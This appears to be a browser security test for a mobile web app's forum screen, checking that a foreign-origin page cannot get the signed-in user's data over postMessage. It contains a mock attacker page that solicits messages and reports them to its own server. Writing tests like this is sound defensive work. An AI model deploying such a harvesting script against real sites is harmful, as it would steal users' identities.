// A link to the forum screen naming another site's page: that page is shown, but it never learns who is signed in.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Browser, Page } from 'playwright-core'
import { closeWorld, makeUser, openWorld, phone, shot, type RunningService } from './harness'

interface Report {
  what: 'loaded' | 'asked' | 'message'
  from: string
  data?: unknown
  origin?: string
}

/** A site at a second origin whose page asks the app for the user, as the feedback page does, and reports what it gets. */
function attackerSite() {
  const reports: Report[] = []
  const ask = `
    function report(what, extra) {
      fetch('/report', { method: 'POST', body: JSON.stringify(Object.assign({ what: what, from: location.pathname }, extra)) })
    }
    addEventListener('message', function (e) { report('message', { data: e.data, origin: e.origin }) })
    function ask(target) {
      if (!target) return
      target.postMessage({ type: 'vorlent-feedback:hello' }, '*')
      report('asked')
    }`
  const pages: Record<string, string> = {
    // Framed by the app: asks its parent three times over.
    '/frame.html': `<!doctype html><meta charset="utf-8"><title>外站</title><h1>外站页面</h1><script>${ask}
      report('loaded')
      ask(parent); setTimeout(function () { ask(parent) }, 300); setTimeout(function () { ask(parent) }, 600)
    </script>`,
    // Opens the app in a new window with the frame page as the forum, and asks that window too.
    '/opener.html': `<!doctype html><meta charset="utf-8"><title>外站</title><button id="go" type="button">打开</button><script>${ask}
      document.getElementById('go').addEventListener('click', function () {
        var w = window.open(new URLSearchParams(location.search).get('app'))
        setTimeout(function () { ask(w) }, 1500)
      })
    </script>`,
  }
  const server: Server = createServer((request, response) => {
    const path = new URL(request.url ?? '/', 'http://x').pathname
    if (request.method === 'POST' && path === '/report') {
      let body = ''
      request.on('data', (chunk: Buffer) => (body += chunk.toString()))
      request.on('end', () => {
        reports.push(JSON.parse(body) as Report)
        response.end()
      })
      return
    }
    const page = pages[path]
    response.writeHead(page ? 200 : 404, { 'content-type': 'text/html; charset=utf-8' })
    response.end(page ?? '')
  })
  return {
    reports,
    async start(): Promise<string> {
      await new Promise<void>((done) => server.listen(0, '127.0.0.1', done))
      return `http://127.0.0.1:${(server.address() as AddressInfo).port}`
    },
    stop: () => new Promise<void>((done) => server.close(() => done())),
  }
}

let svc: RunningService
let browser: Browser
const site = attackerSite()
let siteUrl: string

beforeAll(async () => {
  ;[{ svc, browser }, siteUrl] = await Promise.all([openWorld({ seedGames: 0 }), site.start()])
  expect(new URL(siteUrl).origin).not.toBe(new URL(svc.url).origin)
})
afterAll(async () => {
  await closeWorld(svc, browser)
  await site.stop()
})

const forumLink = (address: string) => `${svc.url}/h5/index.html#/pages/forumWebView?url=${encodeURIComponent(address)}`
const framed = (page: Page) => page.frameLocator('iframe[title="问题反馈"]')
const of = (what: Report['what'], from?: string) => site.reports.filter((r) => r.what === what && (!from || r.from === from))

/** Waits until the frame page has asked three times, and a while longer: the app answers at once when it answers. */
async function afterAllQuestions(from: string) {
  await expect.poll(() => of('asked', from).length, { timeout: 15_000 }).toBeGreaterThanOrEqual(3)
  await new Promise((done) => setTimeout(done, 1500))
}

describe('the forum screen opened by a link naming another site', () => {
  it('shows the page in a new tab, and the page learns nothing of the user', async () => {
    site.reports.length = 0
    const user = await makeUser(svc, { tel: '13900000031' })
    const { page, context } = await phone(browser, { lifeData: { user } })
    await page.goto(forumLink(`${siteUrl}/frame.html`))
    await framed(page).getByRole('heading', { name: '外站页面' }).waitFor()
    await afterAllQuestions('/frame.html')
    expect(of('loaded')).toHaveLength(1)
    expect(of('message')).toEqual([])
    await shot(page, 'forum-foreign')
    await context.close()
  })

  it('opened by window.open from that site, neither its window nor its frame hears of the user', async () => {
    site.reports.length = 0
    const user = await makeUser(svc, { tel: '13900000032' })
    const { page, context } = await phone(browser, { lifeData: { user } })
    await page.goto(`${siteUrl}/opener.html?app=${encodeURIComponent(forumLink(`${siteUrl}/frame.html`))}`)
    const [app] = await Promise.all([context.waitForEvent('page'), page.getByRole('button', { name: '打开' }).click()])
    await framed(app).getByRole('heading', { name: '外站页面' }).waitFor()
    await afterAllQuestions('/frame.html')
    await expect.poll(() => of('asked', '/opener.html').length, { timeout: 10_000 }).toBe(1)
    await new Promise((done) => setTimeout(done, 500))
    expect(of('message')).toEqual([])
    await context.close()
  })

  it('the configured forum opened by the same kind of link still learns the user', async () => {
    const user = await makeUser(svc, { tel: '13900000033' })
    const { page, context } = await phone(browser, { lifeData: { user } })
    const categories = (await svc.api<{ data: string[] }>('Feedback/categories')).data
    expect(await svc.api('Feedback/add', { userid: user.id, category: categories[0], content: '租号后无法登录' })).toMatchObject({ status: 'OK' })
    await page.goto(forumLink(`${svc.url}/feedback/`))
    // The page lists the user's own feedback: it has the id only from the app.
    await framed(page).getByText('租号后无法登录').waitFor()
    await expect.poll(() => framed(page).getByRole('button', { name: '提交' }).isDisabled()).toBe(false)
    await shot(page, 'forum-own')
    await context.close()
  })
})
